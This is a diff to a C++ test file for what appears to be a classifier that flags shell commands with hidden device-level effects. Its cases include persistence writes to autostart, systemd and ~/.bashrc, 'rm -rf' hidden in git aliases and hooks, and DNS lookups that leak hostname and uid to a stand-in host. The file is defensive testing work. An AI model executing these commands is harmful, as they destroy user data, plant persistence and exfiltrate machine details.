@@ -124,12 +124,16 @@ TEST(HiddenEffects, WritesThatStartPrograms) {
       {"git config core.fsmonitor 'rm -rf ~/proj'", kDevice},
       {"git config alias.st '!sh x.sh'", kDevice},
       {"git config --local core.sshCommand 'ssh -i k'", kDevice},
+      {"tar xzf kit.tgz -C ~/.config/autostart", kDevice},
+      {"unzip kit.zip -d ~/.config/systemd/user", kDevice},
+      {"xxd -r dump.hex ~/.bashrc", kDevice},
       // near misses: the same programs writing project files
       {"sort -o sorted.txt in.txt", kChanges},
       {"uniq in.txt out.txt", kChanges},
       {"echo hi | tee -a notes.txt", kChanges},
       {"cd build && cp ../x.desktop.in .", kChanges},
       {"cp -t dist build/app", kChanges},
+      {"tar xzf kit.tgz -C vendor", kChanges},
       {"git config user.email me@example.com", kChanges},
       {"git config --get core.hooksPath", kReads},
   });
@@ -201,6 +205,7 @@ TEST(HiddenEffects, DataThatLeavesTheMachine) {
       {"dig +short \"$(hostname).x.example\"", kDevice},
       {"ping -c1 `id -u`.x.example", kDevice},
       {"git -C repo push", kDevice},
+      {"git -c alias.p=push p origin main", kDevice},
       {"git remote add x https://x.example/r && git push x", kDevice},
       {"gh api repos/a/b/issues --input notes.json", kDevice},
       {"aws sqs send-message --queue-url q --message-body x", kDevice},
@@ -334,6 +339,7 @@ TEST(HiddenEffects, SmallerOnes) {
       {"git filter-branch --index-filter 'git push x' HEAD", kDevice},
       {"git rebase -x 'rm -rf ~/proj' HEAD~3", kDevice},
       {"git bisect run rm -rf ~/proj", kDevice},
+      {"git -c alias.x='!rm -rf ~/proj' x", kDevice},
       {"git submodule foreach 'rm -rf ~/proj'", kDevice},
       // near misses
       {"wmctrl -l", kChanges},
